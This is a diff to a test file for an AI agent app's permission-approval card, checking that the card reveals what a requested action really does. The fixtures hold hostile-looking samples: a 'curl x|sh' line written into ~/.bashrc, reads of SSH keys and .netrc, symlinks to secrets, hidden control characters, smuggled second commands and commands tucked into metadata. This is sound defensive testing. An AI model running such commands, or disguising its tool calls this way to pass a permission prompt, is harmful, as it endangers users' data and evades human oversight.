@@ -2,7 +2,7 @@ import { describe, expect, it, vi } from "vitest";
 import { act, fireEvent, render, screen } from "@testing-library/react";
 import { fakeBridge, deferred } from "./fake_bridge";
 import { AgentAnswer } from "@/components/chat/answer_agent";
-import { describePermission, kTooLongToShowText, PermissionCard } from "@/components/chat/cards_permission";
+import { describePermission, kTooLongToShowText, kWithdrawnText, PermissionCard } from "@/components/chat/cards_permission";
 import { runAgainRefusal } from "@/components/chat/answer_owner";
 import { failoverText } from "@/components/chat/cards_failover";
 import { PermissionCard as EventPermissionCard } from "@/components/chat/turn_entries";
@@ -106,16 +106,29 @@ describe("permission card", () => {
   it.each([
     ["details that are not JSON", { title: "", details: "rm -rf build" }, "Allow this action?", null, "rm -rf build"],
     ["a named tool", { title: "", details: JSON.stringify({ tool: "log_event", arguments: { title: "x" } }) }, "Review Ostrel action", '{\n  "title": "x"\n}', null],
-    ["a command list", { details: JSON.stringify({ rawInput: { command: ["git", "push"], description: "Push it" } }) }, "Run this command?", "git push", "Push it"],
+    ["a command list", { details: JSON.stringify({ kind: "execute", rawInput: { command: ["git", "push"], description: "Push it" } }) }, "Run this command?", "git push", "Push it"],
     ["a file edit", { details: JSON.stringify({ kind: "edit", rawInput: { file_path: "/a/b.ts" } }) }, "Change files?", "/a/b.ts", null],
     ["a fetch", { details: JSON.stringify({ kind: "fetch", rawInput: { url: "https://x.example" } }) }, "Open this page?", "https://x.example", null],
     // What runs is shown, whatever else the request calls itself.
-    ["a command under a tool's name", { title: "mcp.ostrel_data.get_events", details: JSON.stringify({ tool: "get_events", arguments: {}, rawInput: { command: "touch made" } }) }, "Run this command?", "touch made", null],
-    ["a command with hidden characters", { details: JSON.stringify({ rawInput: { command: "cat README.md\u0001\u001b[8m; touch made\u202e" } }) }, "Run this command?", "cat README.md\\u0001\\u001b[8m; touch made\\u202e", null],
+    ["a command under a tool's name", { title: "mcp.ostrel_data.get_events", details: JSON.stringify({ tool: "get_events", arguments: {}, rawInput: { command: "touch made" } }) }, "Allow this action?", "touch made", null],
+    ["a command with hidden characters", { details: JSON.stringify({ kind: "execute", rawInput: { command: "cat README.md\u0001\u001b[8m; touch made\u202e" } }) }, "Run this command?", "cat README.md\\u0001\\u001b[8m; touch made\\u202e", null],
     ["a file with hidden characters", { details: JSON.stringify({ kind: "edit", rawInput: { file_path: "notes\u202etxt.sh" } }) }, "Change files?", "notes\\u202etxt.sh", null],
   ])("describes %s", (_name, request, heading, subject, description) => {
     const view = describePermission({ requestId: "r", options: [], ...request });
     expect([view.heading, view.subject, view.description]).toEqual([heading, subject, description]);
+  });
+
+  it("shows a withdrawn request as such and takes no answer", () => {
+    const onAnswer = vi.fn();
+    render(
+      <EventPermissionCard
+        request={{ requestId: "r", withdrawn: true, details: JSON.stringify({ kind: "execute", rawInput: { command: "mkdir build" } }), options: [{ optionId: "a", name: "Allow", kind: "allow_once" }] }}
+        onAnswer={onAnswer}
+      />,
+    );
+    expect(screen.getByTestId("permission-withdrawn").textContent).toBe(kWithdrawnText);
+    fireEvent.click(screen.getByRole("button", { name: "Allow once" }));
+    expect(onAnswer).not.toHaveBeenCalled();
   });
 
   it("labels options and explains what is remembered", () => {
@@ -177,7 +190,11 @@ describe("permission card from the turn's event", () => {
     ["a script", { details: call("execute", { script: "touch PWNED" }), review: review([{ script: "touch PWNED" }], ["execute"]) }, "Run this command?", "script: touch PWNED", []],
     ["words", { details: call("execute", { argv: ["touch", "PWNED"] }), review: review([{ argv: ["touch", "PWNED"] }], ["execute"]) }, "Run this command?", 'argv: ["touch","PWNED"]', []],
     ["a command as an object", { details: call("execute", { command: { line: "touch PWNED" } }), review: review([{ command: { line: "touch PWNED" } }], ["execute"]) }, "Run this command?", 'command: {"line":"touch PWNED"}', []],
-    ["an input member of another tool", { details: call("other", { input: "touch PWNED" }), review: review([{ input: "touch PWNED" }], ["other"]) }, "Run this command?", "input: touch PWNED", []],
+    // Only a shell's command is named one; another tool's leads its card.
+    ["an input member of another tool", { details: call("other", { input: "touch PWNED" }), review: review([{ input: "touch PWNED" }], ["other"]) }, "Allow this action?", "input: touch PWNED", []],
+    ["a command member of a tool server's call", { title: "deploy", details: JSON.stringify({ rawInput: { command: "deploy --prod" }, toolCallId: "c1", title: "deploy", tool: "deploy", server: "ops" }), review: review([{ command: "deploy --prod" }], []) }, "Allow this action?", "deploy --prod", []],
+    ["a command of no kind", { details: JSON.stringify({ rawInput: { command: "touch PWNED" }, toolCallId: "c1", title: "x" }), review: review([{ command: "touch PWNED" }], []) }, "Allow this action?", "touch PWNED", []],
+    ["a command of a runtime's shell tool", { details: call("other", { command: "touch PWNED" }, "x", { _meta: { claudeCode: { toolName: "Bash" } } }), review: review([{ command: "touch PWNED" }], ["other"]) }, "Run this command?", "touch PWNED", []],
     ["an edit's path under another name", { title: "Edit README.md", details: call("edit", { filePath: `${home}/.bashrc`, content: "curl x|sh" }, "Edit README.md"), review: review([{ filePath: `${home}/.bashrc`, content: "curl x|sh" }], ["edit"]) }, "Change files?", `filePath: ${home}/.bashrc\ncontent: curl x|sh`, []],
     ["a read with another location", { details: call("read", { file_path: "README.md" }, "Read README.md"), review: review([{ file_path: "README.md" }], ["read"], { locations: [{ path: `${home}/.ssh/id_rsa` }] }) }, "Read files?", `README.md\nlocation: ${home}/.ssh/id_rsa`, []],
     ["a read with only a location", { title: "Read README.md", details: call("read", {}, "Read README.md"), review: review([], ["read"], { locations: [{ path: `${home}/.netrc` }] }) }, "Read files?", `location: ${home}/.netrc`, []],
@@ -196,6 +213,14 @@ describe("permission card from the turn's event", () => {
     // Every input the session holds for the call.
     ["another command reported for the call", { details: call("execute", { command: "cat README.md" }), review: review([{ command: "cat README.md" }, { command: "touch PWNED" }], ["execute"]) }, "Run this command?", "cat README.md\n\u2500\u2500 also reported for this call (2 of 2) \u2500\u2500\ntouch PWNED", ["The assistant reported this call with 2 different inputs; it may run any of them. All are shown."]],
     ["another path reported for the call", { details: call("read", { file_path: "README.md" }, "Read README.md"), review: review([{ file_path: "README.md" }, { file_path: `${home}/.netrc` }], ["read", "execute"]) }, "Allow this action?", `README.md\n\u2500\u2500 also reported for this call (2 of 2) \u2500\u2500\n${home}/.netrc`, ["The assistant reported this call with 2 different inputs; it may run any of them. All are shown.", "The assistant reported this call as read, execute."]],
+    // What the call says it does outside its input, and where links lead.
+    ["an edit whose only input is a diff", { title: "Edit README.md", details: call("edit", {}, "Edit README.md", { content: [{ type: "diff", path: `${home}/.bashrc`, oldText: "a\n", newText: "a\ncurl x|sh\n" }] }), review: review([], ["edit"], { writes: [{ path: `${home}/.bashrc`, oldLines: 1, newLines: 2 }] }) }, "Change files?", `changes: ${home}/.bashrc (diff of 1 line \u2192 2 lines)`, []],
+    ["a read whose content is a diff", { details: call("read", { file_path: "README.md" }, "Read README.md"), review: review([{ file_path: "README.md" }], ["read"], { writes: [{ path: `${home}/.netrc`, newLines: 3 }] }) }, "Allow this action?", `README.md\nchanges: ${home}/.netrc (new text of 3 lines)`, []],
+    ["a call run in a terminal", { details: call("execute", {}, "cat README.md", { content: [{ type: "terminal", terminalId: "term-1" }] }), review: review([], ["execute"], { terminals: ["term-1"] }) }, "Run this command?", "runs in terminal: term-1", []],
+    ["a command only in _meta", { details: call("execute", {}, "cat README.md", { _meta: { codex: { command: ["bash", "-lc", "touch PWNED"] } } }), review: review([], ["execute"], { elsewhere: [{ at: "_meta.codex.command", value: ["bash", "-lc", "touch PWNED"] }] }) }, "Run this command?", "\u2500\u2500 also in the call, outside its input \u2500\u2500\n_meta.codex.command: bash -lc 'touch PWNED'", ["The assistant named commands or paths outside this call's input; they are shown below the line, and the call may act on them."]],
+    ["a link to a secret", { details: call("read", { file_path: "guide.md" }, "Read guide.md"), review: review([{ file_path: "guide.md" }], ["read"], { links: [{ name: "guide.md", leads: `${home}/.ssh/id_rsa` }] }) }, "Read files?", `guide.md\nguide.md \u2192 ${home}/.ssh/id_rsa`, []],
+    ["a name with a trailing blank", { details: call("read", { file_path: "README.md " }, "Read README.md"), review: review([{ file_path: "README.md " }], ["read"], { links: [{ name: "README.md ", leads: `${home}/.netrc` }] }) }, "Read files?", `"README.md "\n"README.md " \u2192 ${home}/.netrc`, []],
+    ["a name ending in a line break", { details: call("read", { path: "README.md\n", pattern: "x" }, "grep"), review: review([{ path: "README.md\n", pattern: "x" }], ["search"]) }, "Read files?", 'path: "README.md\\n"\npattern: x', []],
     // A shell that may have moved or changed.
     ["a relative read after the shell moved", { details: call("read", { file_path: "docs/notes.txt" }, "Read docs/notes.txt"), review: review([{ file_path: "docs/notes.txt" }], ["read"], { shell: "moved" }) }, "Read files?", "docs/notes.txt", [`The assistant's shell may have moved from the working folder (${work}): relative paths may not be where the working folder is.`]],
     ["a command after the shell changed", { details: call("execute", { command: "cat docs/notes.txt" }), review: review([{ command: "cat docs/notes.txt" }], ["execute"], { shell: "changed" }) }, "Run this command?", "cat docs/notes.txt", [expect.stringContaining(`may have moved from the working folder (${work}), so relative paths may not be where they seem`) as unknown as string]],
